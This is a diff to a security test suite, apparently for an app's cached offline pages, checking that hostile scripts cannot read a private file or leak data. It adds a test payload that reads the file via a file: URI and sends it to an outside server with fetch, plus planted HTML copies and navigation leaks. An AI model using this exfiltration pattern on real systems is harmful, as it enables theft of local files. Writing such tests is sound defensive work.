@@ -7,7 +7,7 @@
  * every request that reaches it, and the app keeps a private file the page
  * must not read.
  */
-import { mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
@@ -40,10 +40,14 @@ afterAll(async () => {
 
 /** What reads the app's private file and sends it out, from wherever it gets to run. */
 const stealScript = (privateFile: string, name: string) => `
-  var request = new XMLHttpRequest();
-  request.open('GET', ${JSON.stringify(fileUri(privateFile))}, false);
-  request.send();
-  fetch(${JSON.stringify(outside.url(`/leak/${name}?d=`))} + encodeURIComponent(request.responseText), { mode: 'no-cors' });`;
+  var text = 'nothing read';
+  try {
+    var request = new XMLHttpRequest();
+    request.open('GET', ${JSON.stringify(fileUri(privateFile))}, false);
+    request.send();
+    text = request.responseText;
+  } catch (e) {}
+  fetch(${JSON.stringify(outside.url(`/leak/${name}?d=`))} + encodeURIComponent(text), { mode: 'no-cors' });`;
 
 /** The service's offline page: its own resources, two hostile "images", a tel: link, and `attack` run at the end. */
 function offlinePage(attack: string, head = ''): string {
@@ -186,8 +190,9 @@ h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
     expect(leaks()).toEqual([]);
   });
 
-  // The table is made before the sites start: OUT stands for the outside site's origin.
+  // The table is made before the sites start: OUT stands for the outside site's origin, OLD_COPY for a planted copy's URL.
   const OUT = '@outside@';
+  const OLD_COPY = '@old-copy@';
   const leak = (name: string) => `${OUT}/leak/${name}?d=' + encodeURIComponent(document.title)`;
   const click = (attributes: string) =>
     `var a = document.createElement('a'); ${attributes} document.body.appendChild(a); a.click();`;
@@ -197,6 +202,7 @@ h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
   test.each<[string, string, string?]>([
     ['the cached SVG copy, as a page of its own', "location.href = document.getElementById('badge').src;"],
     ['the HTML answer to an image, as a page of its own', "location.href = document.getElementById('pixel').src;"],
+    ['an HTML file among the app\'s files (as older versions named copies)', `location.href = '${OLD_COPY}';`],
     ['location.href', `location.href = '${leak('href')};`],
     ['location.replace', `location.replace('${leak('replace')});`],
     ["a script's a.click()", click(`a.href = '${leak('click')};`)],
@@ -212,7 +218,11 @@ h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
     ['window.open', `window.open('${leak('open')});`],
     ['a target=_blank link', click(`a.target = '_blank'; a.href = '${leak('blank')};`)],
   ])('%s: cancelled by the decision, reaches no server and reads no app file', async (_, attack, head = '') => {
-    const page = offlinePage(attack, head).replaceAll(OUT, outside.origin);
+    // Kept out of the cache's folder, whose sweeps would take a file its index does not know.
+    const oldCopy = join(documentsDir, 'old', '999.html');
+    await mkdir(join(documentsDir, 'old'), { recursive: true });
+    await writeFile(oldCopy, `<!doctype html><script>${stealScript(privateFile, 'old-copy')}</script>`);
+    const page = offlinePage(attack, head).replaceAll(OUT, outside.origin).replaceAll(OLD_COPY, fileUri(oldCopy));
 
     // Without a decision, the attack is a real one: something reaches the outside.
     const open = await openScreen(false);
@@ -236,9 +246,12 @@ h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
       allowed: screen.view.navigations.filter((navigation) => navigation.decision === 'allow'),
     }).toEqual({ url: screen.snapshotUri, leaks: [], serviceRequests: [], allowed: [] });
     // What the same page did without the decision: the copy of an SVG read the app's file.
-    if (attack.includes("'badge'")) expect(without).toContainEqual(expect.stringContaining('PRIVATE'));
+    const copy = attack.includes("'badge'") || attack.includes(OLD_COPY);
+    if (copy) expect(without).toContainEqual(expect.stringContaining('PRIVATE'));
+    // The page given for an image was never kept: the reference stays as written, a web address.
+    if (attack.includes("'pixel'")) expect(await screen.view.page.evaluate("document.getElementById('pixel').src")).toBe(service.url('/res/pixel.html'));
     // A web address is a link the user may have meant: it says why nothing happens.
-    const web = !attack.includes("'badge'") && !attack.includes("'pixel'");
+    const web = !copy;
     expect(screen.toast.shown.map((shown) => shown.text)).toEqual(web ? [NEEDS_CONNECTION] : []);
   });
 });
